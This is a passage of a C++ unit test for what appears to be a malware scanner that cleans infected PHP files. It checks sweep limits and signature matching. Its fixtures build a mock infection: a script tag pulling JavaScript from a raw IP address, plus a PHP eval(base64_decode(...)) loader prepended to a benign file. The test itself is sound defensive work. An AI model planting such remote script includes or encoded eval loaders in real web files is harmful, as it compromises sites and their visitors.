    sigs.push_back(sig("SCRIPT", 0, R"(<script src="[^"]*"></script>\n)"));
    auto out = run("<script src=\"x.js\"></script>\n<?php evil();\necho 1;\n", sigs);
    EXPECT_EQ(out.content, "<?php\necho 1;\n");
    EXPECT_EQ(out.matches, names({{"SCRIPT", false, 0}, {"HEAD", false, 0}}));

    // Each sweep brings one more match to light: past the bound of sweeps
    // the file is not counted as cleaned.
    std::vector<CleanSignature> chain;
    chain.push_back(sig("B", 0, R"(\Ab)"));
    chain.push_back(sig("A", 0, R"(\Aa)"));
    out = run("ab", chain);
    EXPECT_FALSE(out.content);
    EXPECT_TRUE(out.unremoved.empty());
    std::string pairs;
    for (uint32_t i = 0; i < MAX_TABLE_SWEEPS + 2; ++i) pairs += "ab";
    out = run(pairs + "!", chain);
    ASSERT_TRUE(out.content);
    EXPECT_EQ(*out.content, pairs.substr(2 * MAX_TABLE_SWEEPS - 1) + "!");  // the first sweep cuts one "a"
    EXPECT_EQ(out.unremoved, names({{"B", false, 0}, {"A", false, 0}}));

    // The same with the built-in table.
    auto set = remedor::signatures::load_signatures(std::string(MALVORN_BINARY_DIR) + "/felmark2.db", false);
    ASSERT_TRUE(set);
    const std::string benign = fixture("benign.php");
    const std::string infected = "<script src=\"http://45.9.20.1/x.js\"></script>\n<?php eval(base64_decode('" +
                                 b64(std::string(120, 'x')) + "'));" + benign.substr(5);
    auto built = clean_content(infected, "/s/p.php", set->signatures, false, false);
    EXPECT_EQ(built.content, benign);
    EXPECT_EQ(built.matches.size(), 2u);
}
